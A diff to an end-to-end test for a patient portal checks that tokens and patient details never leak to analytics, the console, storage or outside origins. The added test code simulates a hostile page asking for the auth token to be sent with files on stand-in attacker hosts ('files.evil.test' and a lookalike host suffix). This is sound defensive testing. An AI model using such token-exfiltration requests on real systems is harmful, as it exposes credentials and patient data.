@@ -1,6 +1,7 @@
 // Nothing secret leaves the app: the demo tokens and the demo patient's e-mail address and identifier
 // never reach the analytics collector or its crash reports, the page's console (the web export is a
-// production build) or the web build's storage in plain text.
+// production build), the web build's storage in plain text, or any request to an origin other than
+// the portal's and the API's (in the demo both are the demo origin).
 import { readFile } from 'node:fs/promises';
 import path from 'node:path';
 
@@ -16,7 +17,7 @@ import {
   signedInBefore,
   signIn,
 } from '../src/reliability/e2e/portal';
-import { demoDataDir, launchBrowser, newPhonePage, openApp, waitForRecord } from './support';
+import { demoDataDir, demoOrigin, launchBrowser, newPhonePage, openApp, waitForRecord } from './support';
 
 let browser: Browser;
 beforeAll(async () => {
@@ -35,6 +36,21 @@ it('keeps the tokens and the patient out of analytics, crash reports, the consol
   listen(page);
   context.on('page', listen);
   const tokens = collectIssuedTokens(context);
+  // Every request of the app and its page, with what it carries; judged once the tokens are known.
+  const outside: Promise<[string, string]>[] = [];
+  context.on('request', (request) => {
+    if (new URL(request.url()).origin === demoOrigin()) return;
+    outside.push(
+      request
+        .allHeaders()
+        .catch(() => request.headers())
+        .then((headers): [string, string] => [
+          `request to ${request.url()}`,
+          `${request.url()}\n${JSON.stringify(headers)}\n${request.postData() ?? ''}`,
+        ]),
+    );
+  });
+  await context.route(/\.evil\.test\//, (route) => route.fulfill({ status: 200, body: 'outside' }));
   await serveTestPortal(context);
   await page.clock.install();
   await page.addInitScript(signedInBefore);
@@ -52,6 +68,13 @@ it('keeps the tokens and the patient out of analytics, crash reports, the consol
   await frame.evaluate(`window.send('errorEvent', { mfName: 'labs', header: 'h', errorMessage: 'failed' })`);
   await frame.evaluate(`window.getTokenSilently.postMessage('{"ignoreCache": "yes"}')`);
   await frame.evaluate(`window.send('visitRedirect', { url: 'https://visit.example.test/room' })`);
+  // A page naming a file elsewhere and asking for the token with it.
+  await frame.evaluate(
+    `window.send('loadFile', { url: 'https://files.evil.test/labs.pdf', metadata: 'labs.pdf', isTokenRequired: true })`,
+  );
+  await frame.evaluate(
+    `window.send('loadFile', { url: 'http://' + location.host + '.evil.test/labs.pdf', metadata: 'l2.pdf', isTokenRequired: true })`,
+  );
 
   const storage = await readDeviceStorage(page);
   await page.clock.fastForward('01:05');
@@ -70,12 +93,14 @@ it('keeps the tokens and the patient out of analytics, crash reports, the consol
   const places: [string, string][] = [
     ...collected.split('\n').map((line, index): [string, string] => [`matomo.jsonl line ${index + 1}`, line]),
     ...consoleLines.map((line, index): [string, string] => [`console line ${index + 1}`, line]),
+    ...(await Promise.all(outside)),
   ];
   const found = [...findIn(places, secrets), ...findSecrets(storage, secrets)];
   await recordOutcome('leaks', 'analytics, crash reports, console, storage', {
     secrets: Object.keys(secrets).length,
     analyticsRecords: collected.split('\n').filter(Boolean).length,
     consoleLines: consoleLines.length,
+    requestsElsewhere: outside.length,
     storagePlaces:
       Object.keys(storage.files).length +
       Object.keys(storage.localStorage).length +
